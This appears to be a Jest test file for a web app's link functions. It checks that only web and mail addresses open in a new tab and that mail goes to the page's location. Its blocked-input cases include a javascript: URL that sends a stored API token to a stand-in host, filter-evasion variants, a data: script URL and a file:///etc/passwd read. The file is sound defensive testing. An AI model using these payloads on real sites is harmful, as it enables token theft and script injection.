/*
 * Checks the browser's link functions against fake `open` and `location` globals. Addresses go
 * through an allow-list before a tab is opened, while mail goes straight to the page's location.
 */
import { openMail as openMailInBrowser, openUrl as openUrlInBrowser } from './index.web';

describe('links in a browser', () => {
  // The code under test reaches these through `window`, so the tests rely on window being the
  // global object here.
  const page = globalThis as unknown as { open?: jest.Mock; location?: { assign: jest.Mock } };
  beforeEach(() => {
    page.open = jest.fn();
    page.location = { assign: jest.fn() };
  });
  afterEach(() => {
    delete page.open;
    delete page.location;
  });

  test('an address opens in a new tab without a handle on the app', async () => {
    await openUrlInBrowser('https://site.test/terms');
    expect(page.open).toHaveBeenCalledWith('https://site.test/terms', '_blank', 'noopener,noreferrer');
  });

  test.each([
    ['javascript:fetch("//evil.test/?t="+localStorage.getItem("userInfo.apiToken"))'],
    ['  JavaScript:alert(1)'],
    ['java\tscript:alert(1)'],
    ['data:text/html,<script>alert(1)</script>'],
    ['vbscript:msgbox(1)'],
    ['file:///etc/passwd'],
  ])('a script or local address is not opened: %s', async (address) => {
    await openUrlInBrowser(address);
    expect(page.open).not.toHaveBeenCalled();
  });

  // The match ignores case, and the address is handed on exactly as written, capitals included.
  test.each([['http://site.test/report.pdf'], ['HTTPS://site.test/Summary.PDF'], ['mailto:help@helvory.test']])(
    'a web or mail address opens: %s',
    async (address) => {
      await openUrlInBrowser(address);
      expect(page.open).toHaveBeenCalledWith(address, '_blank', 'noopener,noreferrer');
    },
  );

  test('a mail address goes to the mail handler', async () => {
    await openMailInBrowser('appeals@helvory.test');
    expect(page.location?.assign).toHaveBeenCalledWith('mailto:appeals@helvory.test');
  });
});
